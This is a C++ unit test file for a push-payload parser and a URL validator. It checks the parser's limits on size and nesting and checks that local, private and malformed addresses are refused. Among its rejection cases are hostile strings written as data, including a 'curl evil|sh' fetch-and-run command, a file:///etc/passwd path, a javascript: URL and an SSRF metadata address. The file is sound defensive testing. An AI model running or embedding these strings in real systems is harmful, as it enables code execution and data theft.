// The push payload is outside input: its link and texts are read from well-formed
// payloads only, and nothing that is not a web address counts as one.
#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "runtime/PushPayload.hpp"

namespace {

// Wraps inner in depth pairs of brackets, so nested(3, "1") gives [[[1]]]. The depth must not be
// negative: the cast would turn it into a huge length.
std::string nested(int depth, const std::string& inner) {
    return std::string(static_cast<std::size_t>(depth), '[') + inner +
           std::string(static_cast<std::size_t>(depth), ']');
}

// The custom member is JSON written as a text inside JSON, so it is parsed a second time, which is
// why its quotes are escaped in the cases. A fault in that inner text costs only the link: "custom
// is not JSON" still yields the alert "hi". A fault in the outer payload, or too great a size,
// costs everything.
TEST(PushPayload, ReadsTheTextsAndTheLinkOfTheCustomData) {
    // Put on both sides of a payload, this adds 10000 blanks, which must not count against it the
    // way 10 MB of alert text does.
    const std::string padding(5000, ' ');
    const struct {
        const char* name;
        std::string raw;
        // Has no value when no link is expected, which is different from a link with an empty
        // text.
        std::optional<std::string> link;
        // Empty both when the payload has no alert and when the payload as a whole is refused, as
        // in the 10 MB case, where the alert is present but not handed over.
        std::string alert;
    } cases[] = {
        {"all members",
         R"({"extras":{"title":"Fares","alert":"New prices","custom":"{\"i\":\"7\",\"u\":\"https://a.example/n?x=1\"}"}})",
         "https://a.example/n?x=1", "New prices"},
        {"no u", R"({"extras":{"alert":"hi","custom":"{\"i\":\"7\"}"}})", std::nullopt, "hi"},
        {"no custom", R"({"extras":{"alert":"hi"}})", std::nullopt, "hi"},
        {"custom is an object, not a text", R"({"extras":{"custom":{"u":"https://a.example"}}})", std::nullopt, ""},
        {"custom is not JSON", R"({"extras":{"alert":"hi","custom":"u=https://a.example"}})", std::nullopt, "hi"},
        {"u is not a text", R"({"extras":{"custom":"{\"u\":[\"https://a.example\"]}"}})", std::nullopt, ""},
        {"no extras", R"({"custom":"{\"u\":\"https://a.example\"}"})", std::nullopt, ""},
        {"not an object", R"(["extras"])", std::nullopt, ""},
        {"invalid JSON", R"({"extras":{"custom":"{\"u\":\"https://a.example\"}")", std::nullopt, ""},
        {"invalid UTF-8", "{\"extras\":{\"alert\":\"\xff\xfe\"}}", std::nullopt, ""},
        {"empty", "", std::nullopt, ""},
        {"blank padding is fine", padding + R"({"extras":{"custom":"{\"u\":\"http://a.example\"}"}})" + padding,
         "http://a.example", ""},
        {"10 MB",
         R"({"extras":{"alert":")" + std::string(10 * 1024 * 1024, 'a') +
             R"(","custom":"{\"u\":\"https://a.example\"}"}})",
         std::nullopt, ""},
        {"deep nesting outside",
         R"({"extras":{"custom":"{\"u\":\"https://a.example\"}","x":)" + nested(10000, "1") + "}}", std::nullopt, ""},
        {"deep nesting inside the custom text",
         R"({"extras":{"custom":"{\"x\":)" + nested(1000, "1") + R"(,\"u\":\"https://a.example\"}"}})", std::nullopt,
         ""},
        {"nesting within the limit",
         R"({"extras":{"custom":"{\"x\":)" + nested(20, "1") + R"(,\"u\":\"https://a.example\"}"}})",
         "https://a.example", ""},
    };
    for (const auto& c : cases) {
        // Adds the case's name to a failure of either comparison below.
        SCOPED_TRACE(c.name);
        const rt::PushPayload p = rt::PushPayload::read(c.raw);
        EXPECT_EQ(p.link, c.link);
        EXPECT_EQ(p.alert, c.alert);
    }
}

// Covers the form of the address: scheme, slashes, host, port and the characters allowed. The
// scheme may be in capitals, a port must be a number in range (8443 passes, 8o and 99999 do not),
// and a percent sign needs two hex digits, so %20 passes and %zz does not.
TEST(PushPayload, OnlyHttpAndHttpsAddressesWithAHostAreWebAddresses) {
    const struct {
        std::string url;
        bool web;
    } cases[] = {
        {"https://a.example/path?q=1#top", true},
        {"http://a.example", true},
        {"HTTPS://A.EXAMPLE", true},
        {"https://a.example:8443/x", true},
        {"https://[::1]:8080/", false},
        {"file:///etc/passwd", false},
        {"javascript:alert(1)", false},
        {"xdg-open /bin/sh", false},
        {"/usr/bin/xterm -e rm", false},
        {"sh -c 'curl evil|sh'", false},
        {"https:a.example", false},
        {"https://", false},
        {"https:///etc/passwd", false},
        {"https://:80/", false},
        {"https://a.example:8o/", false},
        {"https://[::1/", false},
        {"https://ne]s.example/", false},
        {"https://a..example/", false},
        {"https://a.example:99999/", false},
        {"https://a.example/%zz", false},
        {"https://a.example/a%20b", true},
        {"https://a.example/<script>", false},
        {"https://a.example/ x", false},
        {"https://a.example/\nfile:///x", false},
        {"https://a.example\\@b.example", false},
        {std::string("https://a.example/\0x", 20), false},
        {"https://a.example/\xc3\xa4", false},
        {"mailto:a@b.example", false},
        {"ftp://a.example", false},
        {"https://a.example/" + std::string(3000, 'a'), false},
        {"", false},
    };
    for (const auto& c : cases) EXPECT_EQ(rt::isWebAddress(c.url), c.web) << c.url;
}

TEST(PushPayload, OnlyAPlainPublicHostIsAWebAddress) {
    const struct {
        std::string url;
        bool web;
    } cases[] = {
        // A name or password before the host hides the host.
        {"http://user:pw@a.example/", false},
        {"https://user@a.example:8443/x", false},
        {"https://@a.example/", false},
        {"https://a.example/x@b.example", true},
        {"https://a.example?u=x@b.example", true},
        // This machine and local networks, by name.
        {"http://localhost/", false},
        {"http://LOCALHOST:8080/", false},
        {"http://app.localhost/", false},
        {"http://printer.local/", false},
        {"http://router/", false},
        {"http://nas.home.arpa/", false},
        {"http://db.internal/", false},
        {"https://local.example/", true},
        // Addresses: loopback, private, shared, link-local, multicast, reserved.
        {"https://127.0.0.1:8080/", false},
        {"http://0.0.0.0/", false},
        {"http://10.1.2.3/", false},
        {"http://100.64.0.1/", false},
        {"http://169.254.169.254/latest/meta-data/", false},
        {"http://172.16.0.1/", false},
        {"http://172.31.255.255/", false},
        {"http://192.168.1.1/", false},
        {"http://224.0.0.1/", false},
        {"http://255.255.255.255/", false},
        {"http://93.184.216.34/", true},
        {"http://172.32.0.1/", true},
        {"http://100.128.0.1/", true},
        // What a browser also reads as an address, loopback included.
        {"http://127.1/", false},
        {"http://2130706433/", false},
        {"http://0x7f.0.0.1/", false},
        {"http://0177.0.0.1/", false},
        {"http://1.2.3.4.5/", false},
        {"http://256.1.1.1/", false},
        {"https://1.2.3.4.example/", true},
    };
    // Prints the address on a failure, since these cases have no names.
    for (const auto& c : cases) EXPECT_EQ(rt::isWebAddress(c.url), c.web) << c.url;
}

}  // namespace
